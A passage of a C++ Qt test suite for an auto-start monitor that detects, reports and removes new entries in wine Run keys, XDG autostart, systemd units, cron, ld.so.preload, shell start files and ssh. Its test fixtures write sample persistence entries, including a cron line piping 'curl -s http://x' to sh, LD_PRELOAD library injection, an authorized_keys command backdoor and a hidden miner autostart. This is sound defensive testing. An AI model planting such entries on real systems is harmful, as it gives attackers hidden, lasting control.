/*
 * Tests the guard that watches auto-start places: wine registry Run keys, XDG autostart, systemd
 * units, cron, ld.so.preload, shell start files and ssh. Fixture builds every place under a
 * temporary root, seeds files whose lines form the baseline, and only then constructs and starts
 * VirusGuard with a presenter that just records. Tests change places directly or through a
 * separate shell process, call poll() or wait for the timer, and then inspect the recorded entries
 * and logged texts. Remove is checked for each kind: moving a file into removedDir beside a .from
 * record, commenting out a line, or running wine reg delete. A new alert appears only after the
 * open one's ticket is released.
 */
#include "support/CoreTestSupport.h"

#include "log/JournalSender.h"
#include "text/DisplayText.h"

#include "virusguard/AutoStartPlaces.h"
#include "virusguard/AutoStartSources.h"
#include "virusguard/VirusGuard.h"
#include "virusguard/WineRegistry.h"

#include <QDate>
#include <QDateTime>
#include <QDir>
#include <QFile>
#include <QProcess>
#include <QTemporaryDir>
#include <QtTest>

#include <condition_variable>
#include <csignal>
#include <mutex>

#include <fcntl.h>
#include <sys/stat.h>
#include <sys/xattr.h>
#include <unistd.h>

namespace {

// Registry key path of the wine Run key. WineRegistry results are keyed by its case-folded form,
// so header case in a file does not matter.
const QString kRunKey = QStringLiteral("Software\\Microsoft\\Windows\\CurrentVersion\\Run");

// Virus-Guard with every place under a temporary root, and a presenter
// that only records.
struct Fixture
{
    // Declared first because members are initialised in declaration order, and root below is built
    // from env.dir.
    CoreTestEnv env;
    RecordingPresenter presenter;
    // Every place lives under this directory, so nothing outside the temporary dir is read or
    // changed.
    QString root = env.dir.filePath(QStringLiteral("root"));
    AutoStartPlaces places = AutoStartPlaces::under(root);
    // Empty until start(), so a test can write files before the guard takes its baseline.
    std::unique_ptr<VirusGuard> guard;

    Fixture()
    {
        // Each place's directory must exist before start. A missing directory would make the first
        // poll see the place appear rather than a new entry in it.
        for (const QString& dir : QStringList{
                 places.winePrefix, places.configHome + QStringLiteral("/autostart"),
                 places.configDirs.first() + QStringLiteral("/autostart"),
                 places.userUnitDirs.first() + QStringLiteral("/default.target.wants"),
                 places.systemUnitDirs.first() + QStringLiteral("/multi-user.target.wants"),
                 places.crontabSpoolDir, places.cronD, places.profileD, root + QStringLiteral("/bin")})
            QDir().mkpath(dir);
        // Seeds existing crontab, /etc/crontab and .bashrc lines that the baseline absorbs. Only
        // lines added later count as new.
        write(places.crontabFiles.first(),
              "# m h dom mon dow command\nMAILTO=root\n0 1 * * * /usr/bin/backup\n");
        write(places.etcCrontab, "SHELL=/bin/sh\n17 * * * * root cd / && run-parts /etc/cron.hourly\n");
        // An empty ld.so.preload exists from the start, so each line appended later is a new
        // entry.
        write(places.ldSoPreload, "");
        write(places.home + QStringLiteral("/.bashrc"), "# ~/.bashrc\nexport EDITOR=vi\n");
    }
    void start()
    {
        // The baseline is taken here, so anything written before this call is never reported.
        guard = std::make_unique<VirusGuard>(*env.context, presenter, places);
        // Each poll takes what it read, however busy the machine.
        guard->setReadWait(std::chrono::seconds(20));
        guard->StartVirusGuard();
    }
    static void write(const QString& path, const QByteArray& bytes)
    {
        QDir().mkpath(QFileInfo(path).absolutePath());
        QFile f(path);
        // QVERIFY returns from write on failure, leaving the file unwritten while the test goes on
        // to fail at its next check.
        QVERIFY(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
        f.write(bytes);
    }
    static QByteArray read(const QString& path)
    {
        QFile f(path);
        // Returns the sentinel instead of empty bytes, so a missing file can be told apart from an
        // empty one, as removeEveryCopy does.
        return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("<unreadable>");
    }
    // Counts only report rows, whatever other rows the log holds, and in the order they were
    // logged.
    QStringList reports() const { return env.texts().filter(QStringLiteral("REGISTRY AUTO-START CHANGE!")); }
    // Another process runs the shell command (with $ROOT set) and waits for it.
    void runElsewhere(const QString& command)
    {
        QProcess sh;
        QProcessEnvironment e = QProcessEnvironment::systemEnvironment();
        e.insert(QStringLiteral("ROOT"), root);
        sh.setProcessEnvironment(e);
        // A separate process does the write, so the guard sees a change it did not make. $ROOT
        // lets commands name places without quoting the temporary path.
        sh.start(QStringLiteral("/bin/sh"), {QStringLiteral("-c"), command});
        // Waits at most 10 s. The command must also exit with 0, so a failing shell step fails the
        // test.
        QVERIFY(sh.waitForFinished(10000));
        QCOMPARE(sh.exitCode(), 0);
    }
    // The open alert is closed; the next poll reports what comes next.
    void closeAndPoll()
    {
        // Releasing the newest ticket closes the alert on screen; without it the next poll would
        // hold back a further report.
        env.alert.release(presenter.tickets.back());
        guard->poll();
    }
    QString bashrc() const { return places.home + QStringLiteral("/.bashrc"); }
    QString autostart() const { return places.configHome + QStringLiteral("/autostart"); }
    // A wine on PATH that writes its arguments, one a line, to a file.
    QString fakeWine()
    {
        const QString args = env.dir.filePath(QStringLiteral("wine-args"));
        write(places.path + QStringLiteral("/wine"),
              "#!/bin/sh\nfor a in \"$@\"; do echo \"$a\"; done >> '" + QFile::encodeName(args) + "'\n");
        // Owner read and execute only are enough for the shell to run it from the PATH place.
        QFile::setPermissions(places.path + QStringLiteral("/wine"), QFile::ReadOwner | QFile::ExeOwner);
        return args;
    }
    VirusGuardEntry only()
    {
        // QCOMPARE expands to a bare return, which cannot compile in a function returning a value,
        // so it runs inside a void lambda. The empty check keeps front() from failing after a
        // failed compare.
        [&] { QCOMPARE(presenter.shown(), 1); }();
        return presenter.entries.empty() ? VirusGuardEntry{} : presenter.entries.front();
    }
};

// bytes as a format for the shell's printf: every byte outside plain ASCII,
// and the quote, backslash and percent sign, as an octal escape.
QString printfFormat(const QByteArray& bytes)
{
    QString out;
    for (const char c : bytes) {
        const auto b = static_cast<unsigned char>(c);
        // A newline stays a readable \n, and every other byte in the escaped set gets a
        // three-digit octal escape, e.g. 0xFF becomes \377. '%' is escaped so printf never reads
        // it as a conversion.
        if (b == '\n')
            out += QStringLiteral("\\n");
        else if (b < 0x20 || b >= 0x7F || b == '\'' || b == '\\' || b == '%')
            out += QStringLiteral("\\%1").arg(uint(b), 3, 8, QLatin1Char('0'));
        else
            out += QLatin1Char(c);
    }
    // The result is meant to go inside single quotes, which is why the quote byte itself is
    // escaped.
    return out;
}

// The file at path, a name given as its bytes.
QByteArray readRaw(const QByteArray& path)
{
    QFile f;
    // The path goes to open() as its raw bytes, so names that are not valid in the file-name
    // encoding can still be read.
    const int fd = ::open(path.constData(), O_RDONLY | O_CLOEXEC);
    // AutoCloseHandle makes the QFile close the descriptor when it is destroyed.
    if (fd < 0 || !f.open(fd, QIODevice::ReadOnly, QFileDevice::AutoCloseHandle))
        return "<unreadable>";
    return f.readAll();
}

QByteArray wineFile(const QByteArray& body)
{
    // Adds the header lines a wine registry file begins with; the body's keys follow after the
    // blank line.
    return "WINE REGISTRY Version 2\n;; All keys relative to "
           "\\\\User\\\\S-1-5-21-0-0-0-1000\n\n#arch=win64\n\n" +
           body;
}

} // namespace

class TestAutoStartSources : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    void wineText_data()
    {
        QTest::addColumn<QByteArray>("line");
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("data");
        // Each backslash appears four times in the C++ source: two in the file, which wine's
        // escaping turns into one in the value.
        QTest::newRow("plain") << QByteArray("\"Updater\"=\"C:\\\\Program Files\\\\Up\\\\up.exe /q\"")
                               << QStringLiteral("Updater")
                               << QStringLiteral("C:\\Program Files\\Up\\up.exe /q");
        QTest::newRow("quote and backslash in name") << QByteArray("\"a \\\"b\\\" \\\\c\"=\"x\"")
                                                     << QStringLiteral("a \"b\" \\c") << QStringLiteral("x");
        // \x reads up to four hex digits: \x41 is 'A', \x00e9 is U+00E9 and stops at 't', and
        // \x263a is U+263A. "caf\xe9" shows the short two-digit form.
        QTest::newRow("\\x escapes, short and four digits")
            << QByteArray("\"caf\\xe9\"=\"\\x41\\x00e9t\\x263a\"") << QStringLiteral("caf\u00e9")
            << QStringLiteral("A\u00e9t\u263a");
        QTest::newRow("control escapes") << QByteArray("\"t\"=\"a\\tb\\nc\\ed\"") << QStringLiteral("t")
                                         << QStringLiteral("a\tb\nc\x1b"
                                                           "d");
        // \101 is octal for 65, which is 'A'.
        QTest::newRow("octal escape")
            << QByteArray("\"o\"=\"a\\101b\"") << QStringLiteral("o") << QStringLiteral("aAb");
        QTest::newRow("str(2)") << QByteArray("\"Exp\"=str(2):\"%SystemRoot%\\\\evil.exe\"")
                                << QStringLiteral("Exp") << QStringLiteral("%SystemRoot%\\evil.exe");
        // A hex(2) value whose byte list goes on to the next line after a trailing backslash. The
        // bytes are UTF-16 little-endian, and the expected text is their decoding.
        QTest::newRow("hex(2) over two lines")
            << QByteArray("\"Hx\"=hex(2):43,00,3a,00,\\\n  5c,00,78,00,00,00") << QStringLiteral("Hx")
            << QStringLiteral("C:\\x");
        // 0x2a is 42; a dword is given as decimal text.
        QTest::newRow("dword") << QByteArray("\"N\"=dword:0000002a") << QStringLiteral("N")
                               << QStringLiteral("42");
        // A string value ends at an escaped NUL, so "cd" after it is dropped.
        QTest::newRow("text cut at NUL")
            << QByteArray("\"z\"=\"ab\\0cd\"") << QStringLiteral("z") << QStringLiteral("ab");
    }
    void wineText()
    {
        QFETCH(QByteArray, line);
        QFETCH(QString, name);
        QFETCH(QString, data);
        // The key header in other letter case; a key that is not wanted around it.
        const QByteArray file =
            wineFile("[Software\\\\Wine] 1\n\"Other\"=\"no\"\n\n"
                     "[software\\\\microsoft\\\\windows\\\\currentversion\\\\run] 1700000000\n"
                     "#time=1d9a1b2c3d4e5f6\n@=\"default\"\n" +
                     line + "\n\n[Software\\\\Wine\\\\Run] 2\n\"After\"=\"no\"\n");
        // Asking for one key returns a map with exactly that key, stored under its case-folded
        // path.
        const auto found = WineRegistry::values(file, {kRunKey});
        QCOMPARE(found.size(), 1);
        const QList<WineRegistry::Value> values = found.value(kRunKey.toCaseFolded());
        QCOMPARE(values.size(), 2);
        // "@" is the key's default value; its name comes back as an empty QString.
        QCOMPARE(values[0].name, QString());
        QCOMPARE(values[0].data, QStringLiteral("default"));
        QCOMPARE(values[1].name, name);
        QCOMPARE(values[1].data, data);
    }

    // A second process adds an entry to each place while the guard polls on
    // its timer; the next poll reports it with the place's class and location.
    void entryFromAnotherProcess_data()
    {
        QTest::addColumn<QString>("command");
        QTest::addColumn<QString>("keyClass");
        QTest::addColumn<QString>("location"); // below the root
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("data");

        // Writes a .new file and renames it over user.reg, the way a program replaces a file
        // atomically, so the guard never reads half a file.
        QTest::newRow("wine user Run")
            << QStringLiteral("f=$ROOT/home/user/.wine/user.reg; printf '%s\\n' 'WINE REGISTRY Version 2' '' "
                              "'[Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\Run] 1' "
                              "'\"Dropper\"=\"C:\\\\users\\\\drop.exe\"' > $f.new && mv $f.new $f")
            << QStringLiteral("WINE-CURRENT-USER") << kRunKey << QStringLiteral("Dropper")
            << QStringLiteral("C:\\users\\drop.exe");
        QTest::newRow("wine machine RunServices")
            << QStringLiteral("printf '%s\\n' 'WINE REGISTRY Version 2' "
                              "'[Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\RunServices] 1' "
                              "'\"Svc\"=str(2):\"svc.exe\"' > $ROOT/home/user/.wine/system.reg")
            << QStringLiteral("WINE-LOCAL-MACHINE")
            << QStringLiteral("Software\\Microsoft\\Windows\\CurrentVersion\\RunServices")
            << QStringLiteral("Svc") << QStringLiteral("svc.exe");
        QTest::newRow("xdg user")
            << QStringLiteral("printf '[Desktop Entry]\\nType=Application\\nExec=/tmp/.x/miner --bg\\n' > "
                              "$ROOT/home/user/.config/autostart/miner.desktop")
            << QStringLiteral("XDG-AUTOSTART") << QStringLiteral("/home/user/.config/autostart")
            << QStringLiteral("miner.desktop") << QStringLiteral("/tmp/.x/miner --bg");
        QTest::newRow("xdg system")
            << QStringLiteral(
                   "printf '[Desktop Entry]\\nExec=agent\\n' > $ROOT/etc/xdg/autostart/agent.desktop")
            << QStringLiteral("XDG-AUTOSTART") << QStringLiteral("/etc/xdg/autostart")
            << QStringLiteral("agent.desktop") << QStringLiteral("agent");
        // The entry is the timer link in default.target.wants. Its data is the first ExecStart of
        // the matching .service, kept with its leading '-', and the second ExecStart is ignored.
        QTest::newRow("systemd user timer")
            << QStringLiteral("d=$ROOT/home/user/.config/systemd/user; "
                              "printf '[Timer]\\nOnBootSec=1\\n' > $d/sync.timer; "
                              "printf '[Service]\\nExecStart=-/opt/sync --now\\nExecStart=/bin/false\\n' > "
                              "$d/sync.service; ln -s ../sync.timer $d/default.target.wants/sync.timer")
            << QStringLiteral("SYSTEMD-USER")
            << QStringLiteral("/home/user/.config/systemd/user/default.target.wants")
            << QStringLiteral("sync.timer") << QStringLiteral("-/opt/sync --now");
        // Blanks around '=' in a unit line are allowed and do not reach the data.
        QTest::newRow("systemd system")
            << QStringLiteral("printf '[Service]\\nExecStart = /usr/sbin/backd\\n' > "
                              "$ROOT/etc/systemd/system/multi-user.target.wants/backd.service")
            << QStringLiteral("SYSTEMD-SYSTEM")
            << QStringLiteral("/etc/systemd/system/multi-user.target.wants")
            << QStringLiteral("backd.service") << QStringLiteral("/usr/sbin/backd");
        // For a user crontab the name is the whole line and the data is the command after the
        // @reboot schedule.
        QTest::newRow("user crontab")
            << QStringLiteral(
                   "echo '@reboot /home/user/.cache/kworker -d' >> $ROOT/var/spool/cron/crontabs/user")
            << QStringLiteral("CRON") << QStringLiteral("/var/spool/cron/crontabs/user")
            << QStringLiteral("@reboot /home/user/.cache/kworker -d")
            << QStringLiteral("/home/user/.cache/kworker -d");
        // In /etc/cron.d the user field sits between the schedule and the command, so the data
        // starts after "root".
        QTest::newRow("cron.d") << QStringLiteral(
                                       "echo '*/5 * * * * root curl -s http://x | sh' > $ROOT/etc/cron.d/job")
                                << QStringLiteral("CRON") << QStringLiteral("/etc/cron.d/job")
                                << QStringLiteral("*/5 * * * * root curl -s http://x | sh")
                                << QStringLiteral("curl -s http://x | sh");
        // ld.so.preload lines use the line as both name and data.
        QTest::newRow("ld.so.preload")
            << QStringLiteral("echo /lib/libhide.so >> $ROOT/etc/ld.so.preload")
            << QStringLiteral("LD-PRELOAD") << QStringLiteral("/etc/ld.so.preload")
            << QStringLiteral("/lib/libhide.so") << QStringLiteral("/lib/libhide.so");
        // Shell start files name the entry by the file's own name and use the new line as data.
        QTest::newRow("bashrc") << QStringLiteral("echo '(/tmp/.b &)' >> $ROOT/home/user/.bashrc")
                                << QStringLiteral("SHELL-STARTUP") << QStringLiteral("/home/user/.bashrc")
                                << QStringLiteral(".bashrc") << QStringLiteral("(/tmp/.b &)");
        QTest::newRow("profile.d") << QStringLiteral(
                                          "echo 'export LD_PRELOAD=/tmp/x.so' > $ROOT/etc/profile.d/zz.sh")
                                   << QStringLiteral("SHELL-STARTUP")
                                   << QStringLiteral("/etc/profile.d/zz.sh") << QStringLiteral("zz.sh")
                                   << QStringLiteral("export LD_PRELOAD=/tmp/x.so");
        // An authorized key line is name and data in full, since its command= option is what runs.
        QTest::newRow("ssh authorized key with a command")
            << QStringLiteral(
                   "mkdir -p $ROOT/home/user/.ssh; echo 'command=\"/tmp/.k\" ssh-ed25519 AAAAC3Nz k@h' "
                   ">> $ROOT/home/user/.ssh/authorized_keys")
            << QStringLiteral("SSH") << QStringLiteral("/home/user/.ssh/authorized_keys")
            << QStringLiteral("command=\"/tmp/.k\" ssh-ed25519 AAAAC3Nz k@h")
            << QStringLiteral("command=\"/tmp/.k\" ssh-ed25519 AAAAC3Nz k@h");
        QTest::newRow("ssh rc") << QStringLiteral("mkdir -p $ROOT/home/user/.ssh; echo '/tmp/.r &' > "
                                                  "$ROOT/home/user/.ssh/rc")
                                << QStringLiteral("SSH") << QStringLiteral("/home/user/.ssh/rc")
                                << QStringLiteral("/tmp/.r &") << QStringLiteral("/tmp/.r &");
    }
    void entryFromAnotherProcess()
    {
        QFETCH(QString, command);
        QFETCH(QString, keyClass);
        QFETCH(QString, location);
        QFETCH(QString, name);
        QFETCH(QString, data);
        Fixture f;
        // Wine entries are located by registry key path, not by a file under the root, so only
        // other places get the root prefixed.
        const bool wine = keyClass.startsWith(QLatin1String("WINE"));
        f.start();
        QVERIFY(f.guard->isActive());
        QCOMPARE(f.reports().size(), 0);
        f.runElsewhere(command);
        // No poll() call here: the guard's own timer must find the change, so three poll intervals
        // are allowed.
        QTRY_COMPARE_WITH_TIMEOUT(f.presenter.shown(), 1, VirusGuard::PollInterval * 3);
        const VirusGuardEntry entry = f.presenter.entries.front();
        QCOMPARE(entry.keyClass, keyClass);
        QCOMPARE(entry.keyLocation, wine ? location : f.root + location);
        QCOMPARE(entry.name, name);
        QCOMPARE(entry.data, data);
        // No program with this command runs, so the report says IS NOT running.
        QCOMPARE(entry.running, false);
        // The report row is built from the entry's fields in this fixed order, with the location
        // as the entry carries it.
        QCOMPARE(f.reports(), QStringList{QStringLiteral("REGISTRY AUTO-START CHANGE! New Entry Name: ") +
                                          name + QStringLiteral(" | New Entry Data: ") + data +
                                          QStringLiteral(" | Registry Key Class: ") + keyClass +
                                          QStringLiteral(" | Registry Key Location: ") + entry.keyLocation +
                                          QStringLiteral(" | Program IS NOT running.")});
    }

    void xdgHiddenAndOverrides()
    {
        Fixture f;
        const QString user = f.places.configHome + QStringLiteral("/autostart/");
        const QString system = f.places.configDirs.first() + QStringLiteral("/autostart/");
        // Both system entries and the user file hiding blocked.desktop exist before start, so they
        // are all in the baseline.
        f.write(system + QStringLiteral("tray.desktop"), "[Desktop Entry]\nExec=tray\n");
        f.write(system + QStringLiteral("blocked.desktop"), "[Desktop Entry]\nExec=blocked\n");
        f.write(user + QStringLiteral("blocked.desktop"), "[Desktop Entry]\nExec=x\nHidden=true\n");
        f.start();
        // A hidden entry does not start: not new; neither is hiding a system one.
        f.write(user + QStringLiteral("new-hidden.desktop"), "[Desktop Entry]\nExec=/tmp/h\nHidden=true\n");
        f.write(user + QStringLiteral("tray.desktop"), "[Desktop Entry]\nExec=tray\nHidden=true\n");
        f.guard->poll();
        QCOMPARE(f.presenter.shown(), 0);
        // Unhiding the system entry it shadows brings back nothing new either.
        QVERIFY(QFile::remove(user + QStringLiteral("tray.desktop")));
        f.guard->poll();
        QCOMPARE(f.presenter.shown(), 0);
        // A user file that takes over a system one's name starts what it says: new.
        f.write(user + QStringLiteral("tray.desktop"), "[Desktop Entry]\nExec=/tmp/.evil/tray\n");
        f.guard->poll();
        const VirusGuardEntry entry = f.only();
        QCOMPARE(entry.keyLocation, f.places.configHome + QStringLiteral("/autostart"));
        QCOMPARE(entry.data, QStringLiteral("/tmp/.evil/tray"));
    }

    // A pipe where a start file belongs is listed but never opened: reading
    // it would hold the poll until someone writes to it.
    void pipesAreNotRead()
    {
        Fixture f;
        f.start();
        // .bashrc is replaced by a FIFO: a place whose file is not a regular file.
        QVERIFY(QFile::remove(f.places.home + QStringLiteral("/.bashrc")));
        f.runElsewhere(
            QStringLiteral("mkfifo $ROOT/home/user/.bashrc $ROOT/home/user/.config/autostart/p.desktop"));
        f.guard->poll();
        const VirusGuardEntry entry = f.only();
        QCOMPARE(entry.name, QStringLiteral("p.desktop"));
        // The FIFO is listed under its name but never opened, so there is no data to show.
        QCOMPARE(entry.data, QString());
        QCOMPARE(f.guard->RemoveEntry(entry), QString());
        // Removing the FIFO's entry moves it out of the autostart directory.
        QVERIFY(!QFileInfo::exists(entry.item.file));
    }

    void runningProgramFoundOnPath()
    {
        Fixture f;
        const QString program = f.places.path + QStringLiteral("/vg-source-prog");
        // A copy of sleep under a unique name, so the running check matches this process only,
        // resolving the bare Exec name through the PATH place.
        QVERIFY(QFile::copy(QStringLiteral("/bin/sleep"), program));
        QFile::setPermissions(program, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
        QProcess running;
        // Started before the guard, so it is already running when the new entry is checked.
        running.start(program, {QStringLiteral("60")});
        QVERIFY(running.waitForStarted());
        f.start();
        f.write(f.places.configHome + QStringLiteral("/autostart/p.desktop"),
                "[Desktop Entry]\nExec=vg-source-prog 60\n");
        f.guard->poll();
        QVERIFY(f.only().running);
        QVERIFY(f.reports().value(0).endsWith(QLatin1String("Program IS running!")));
        running.kill();
        running.waitForFinished();
    }

    void switchOffForgetsAndOnTakesFreshBaseline()
    {
        Fixture f;
        const QString dir = f.places.configHome + QStringLiteral("/autostart/");
        f.start();
        // Adding a source's setting name to switchedOff stops that source. The file written next
        // is not reported while it is off.
        f.env.settings.switchedOff.insert(QStringLiteral("Virus-GuardXdgAutostart"));
        f.write(dir + QStringLiteral("a.desktop"), "[Desktop Entry]\nExec=a\n");
        f.guard->poll();
        QCOMPARE(f.presenter.shown(), 0);
        // Turning it back on makes the next poll take a fresh baseline that already holds
        // a.desktop, so it is not reported late.
        f.env.settings.switchedOff.clear();
        f.guard->poll(); // the baseline now holds a.desktop
        QCOMPARE(f.presenter.shown(), 0);
        f.write(dir + QStringLiteral("b.desktop"), "[Desktop Entry]\nExec=b\n");
        f.guard->poll();
        QCOMPARE(f.only().name, QStringLiteral("b.desktop"));
    }

    void silentAndIgnore()
    {
        Fixture f;
        // In silent mode each new line is logged but no alert is shown. Both preload lines give
        // one report row each.
        f.env.settings.virusSilent = true;
        f.start();
        f.write(f.places.ldSoPreload, "/lib/a.so\n/lib/b.so\n");
        f.guard->poll();
        QCOMPARE(f.reports().size(), 2);
        QCOMPARE(f.presenter.shown(), 0);
        // A second poll does not log the same entries again.
        f.guard->poll();
        QCOMPARE(f.reports().size(), 2);
        f.env.settings.virusSilent = false;
        f.write(f.places.ldSoPreload, "/lib/a.so\n/lib/b.so\n/lib/c.so\n");
        f.guard->poll();
        const VirusGuardEntry entry = f.only();
        // IgnoreEntry adds the entry to the baseline. After the alert is released, the next poll
        // shows nothing further and the last row is the ignore row.
        f.guard->IgnoreEntry(entry);
        f.env.alert.release(f.presenter.tickets.front());
        f.guard->poll();
        QCOMPARE(f.presenter.shown(), 1);
        QCOMPARE(f.env.texts().last(),
                 QStringLiteral(
                     "Ignoring suspicious Registry entry. Registry Key Class: LD-PRELOAD | Registry Key "
                     "Location: ") +
                     f.places.ldSoPreload + QStringLiteral(" | Key Value: /lib/c.so | Key Data: /lib/c.so"));
    }

    void removeAndRestoreFile()
    {
        Fixture f;
        f.start();
        const QString target = f.places.systemUnitDirs.first() + QStringLiteral("/x.service");
        f.write(target, "[Service]\nExecStart=/opt/x\n");
        const QString link =
            f.places.userUnitDirs.first() + QStringLiteral("/default.target.wants/x.service");
        // A symlink in default.target.wants to a unit elsewhere; Remove acts on the link, not on
        // the file it points to.
        QVERIFY(QFile::link(target, link));
        f.guard->poll();
        const VirusGuardEntry entry = f.only();
        QCOMPARE(entry.data, QStringLiteral("/opt/x"));
        QCOMPARE(f.guard->RemoveEntry(entry), QString());
        f.env.alert.release(f.presenter.tickets.front());

        // The link is kept, as a link, beside a record of where it was.
        QVERIFY(!QFileInfo(link).isSymLink());
        // The kept name ends with the original name, so a glob on it finds the single copy.
        const QStringList kept = QDir(f.places.removedDir).entryList({QStringLiteral("*x.service")});
        QCOMPARE(kept.size(), 1);
        const QString keptAt = f.places.removedDir + QLatin1Char('/') + kept.front();
        QVERIFY(QFileInfo(keptAt).isSymLink());
        QVERIFY(
            f.read(keptAt + QStringLiteral(".from")).startsWith(QByteArray(QFile::encodeName(link) + "\n")));
        QCOMPARE(f.env.texts().last(),
                 QStringLiteral(
                     "Sucessfully removed suspicious Registry entry. Registry Key Class: SYSTEMD-USER | "
                     "Registry Key Location: ") +
                     entry.keyLocation +
                     QStringLiteral(
                         " | Key Value: x.service | Previous Data (before deletion): /opt/x | Kept in: ") +
                     keptAt);
        // The removed entry does not come back, so no new alert appears.
        f.guard->poll();
        QCOMPARE(f.presenter.shown(), 1);

        // Putting it back, as the README says, restores the link.
        f.runElsewhere(QStringLiteral("k='%1'; mv -T \"$k\" \"$(head -n 1 \"$k.from\")\" && rm \"$k.from\"")
                           .arg(keptAt));
        QCOMPARE(QFileInfo(link).symLinkTarget(), target);
        QVERIFY(!QFile::exists(keptAt + QStringLiteral(".from")));
        // The code's own way refuses to replace a file that is there again.
        const QString again = f.places.configHome + QStringLiteral("/autostart/y.desktop");
        f.write(again, "[Desktop Entry]\nExec=y\n");
        // moveAway returns the kept path, which restore takes back.
        const AutoStartRemoval moved = AutoStartFiles::moveAway(again, f.places.removedDir);
        QCOMPARE(moved.status, AutoStartRemoval::Removed);
        f.write(again, "other");
        // restore fails while a file exists at the original path again, so it never overwrites
        // one.
        QCOMPARE(AutoStartFiles::restore(moved.keptAt).status, AutoStartRemoval::Failed);
        QVERIFY(QFile::remove(again));
        // A successful restore reports its status as Removed.
        QCOMPARE(AutoStartFiles::restore(moved.keptAt).status, AutoStartRemoval::Removed);
        QCOMPARE(f.read(again), QByteArray("[Desktop Entry]\nExec=y\n"));
    }

    void removeCommentsOutLine()
    {
        Fixture f;
        f.start();
        const QString bashrc = f.places.home + QStringLiteral("/.bashrc");
        // The line has leading and trailing blanks. The entry data is trimmed, but the
        // commented-out line keeps its original bytes after the dated marker.
        f.write(bashrc, "# ~/.bashrc\nexport EDITOR=vi\n  nohup /tmp/.b &  \nexport EDITOR=vi\n");
        QFile::setPermissions(bashrc, QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup);
        f.guard->poll();
        const VirusGuardEntry entry = f.only();
        QCOMPARE(entry.data, QStringLiteral("nohup /tmp/.b &"));
        QCOMPARE(f.guard->RemoveEntry(entry), QString());
        const QByteArray day = QDate::currentDate().toString(Qt::ISODate).toLatin1();
        QCOMPARE(f.read(bashrc), "# ~/.bashrc\nexport EDITOR=vi\n# Removed by Tarvolt on " + day +
                                     ":   nohup /tmp/.b &  \nexport EDITOR=vi\n");
        // Mask of the owner, group and other permission bits; after the edit the file must have
        // the same bits as before.
        const QFile::Permissions mode = QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner |
                                        QFile::ReadGroup | QFile::WriteGroup | QFile::ReadOther |
                                        QFile::WriteOther;
        QCOMPARE(QFile::permissions(bashrc) & mode, QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup);
        // Already gone: said so, nothing claimed.
        QVERIFY(!f.guard->RemoveEntry(entry).isEmpty());
        QVERIFY(
            f.env.texts().last().startsWith(QLatin1String("Unable to remove suspicious Registry entry.")));
    }

    // A name that is not UTF-8 (written by another process) is listed,
    // reported once with the byte shown as \xFF, sent to the journal as the
    // bytes it is, and removed and put back under the very same name.
    void nonUtf8Names_data()
    {
        QTest::addColumn<QByteArray>("dir"); // below the root
        QTest::addColumn<QByteArray>("name");
        QTest::addColumn<QByteArray>("contents");
        QTest::addColumn<QString>("data");
        const QByteArray desktop = "[Desktop Entry]\nType=Application\nExec=/tmp/odd\n";
        const QByteArray service = "[Service]\nExecStart=/tmp/odd\n";
        QTest::newRow("xdg user") << QByteArray("/home/user/.config/autostart")
                                  << QByteArray("acc-odd\377.desktop") << desktop
                                  << QStringLiteral("/tmp/odd");
        QTest::newRow("xdg system") << QByteArray("/etc/xdg/autostart") << QByteArray("acc-odd\377.desktop")
                                    << desktop << QStringLiteral("/tmp/odd");
        QTest::newRow("profile.d") << QByteArray("/etc/profile.d") << QByteArray("acc-odd\377.sh")
                                   << QByteArray("/tmp/odd &\n") << QStringLiteral("/tmp/odd &");
        QTest::newRow("cron.d") << QByteArray("/etc/cron.d") << QByteArray("acc-odd\377")
                                << QByteArray("@reboot root /tmp/odd\n") << QStringLiteral("/tmp/odd");
        QTest::newRow("systemd user unit")
            << QByteArray("/home/user/.config/systemd/user/default.target.wants")
            << QByteArray("acc-odd\377.service") << service << QStringLiteral("/tmp/odd");
        QTest::newRow("systemd system unit")
            << QByteArray("/etc/systemd/system/multi-user.target.wants") << QByteArray("acc-odd\377.service")
            << service << QStringLiteral("/tmp/odd");
        QTest::newRow("systemd .wants directory")
            << QByteArray("/home/user/.config/systemd/user/acc-odd\377.target.wants")
            << QByteArray("x.service") << service << QStringLiteral("/tmp/odd");
        QTest::newRow("systemd unit a user installs")
            << QByteArray("/home/user/.local/share/systemd/user") << QByteArray("acc-odd\377.service")
            << service << QStringLiteral("/tmp/odd");
        QTest::newRow("systemd drop-in")
            << QByteArray("/home/user/.config/systemd/user/acc.service.d") << QByteArray("acc-odd\377.conf")
            << QByteArray("[Service]\nExecStart=\nExecStart=/tmp/odd\n") << QStringLiteral("/tmp/odd");
        QTest::newRow("systemd drop-in directory")
            << QByteArray("/home/user/.local/share/systemd/user/acc-odd\377.service.d")
            << QByteArray("x.conf") << QByteArray("[Service]\nExecStart=/tmp/odd\n")
            << QStringLiteral("/tmp/odd");
        QTest::newRow("name of a lone UTF-8 lead byte and a C1 byte")
            << QByteArray("/home/user/.config/autostart") << QByteArray("acc-\303-\302\205.desktop")
            << desktop << QStringLiteral("/tmp/odd");
    }
    void nonUtf8Names()
    {
        QFETCH(QByteArray, dir);
        QFETCH(QByteArray, name);
        QFETCH(QByteArray, contents);
        QFETCH(QString, data);
        Fixture f;
        std::vector<EventFields> journal;
        // Collects only NewEntry journal fields, so the single report can be checked for the raw
        // name bytes.
        f.env.log->setRowHook([&](int, const QString&, const QString&, const EventFields& fields) {
            if (fields.kind == EventFields::Kind::NewEntry)
                journal.push_back(fields);
        });
        f.start();
        // Byte paths so that a name that is not UTF-8 reaches the file system exactly.
        const QByteArray dirPath = QFile::encodeName(f.root) + dir;
        const QByteArray path = dirPath + '/' + name;
        // All three pieces go through printfFormat, so the shell's printf writes the exact bytes,
        // including 0xFF and the C1 byte.
        f.runElsewhere(
            QStringLiteral("d=\"$(printf '%1')\"; mkdir -p \"$d\"; printf '%2' > \"$d/$(printf '%3')\"")
                .arg(printfFormat(dirPath), printfFormat(contents), printfFormat(name)));
        // access() with the raw bytes confirms the oddly named file exists before the guard looks.
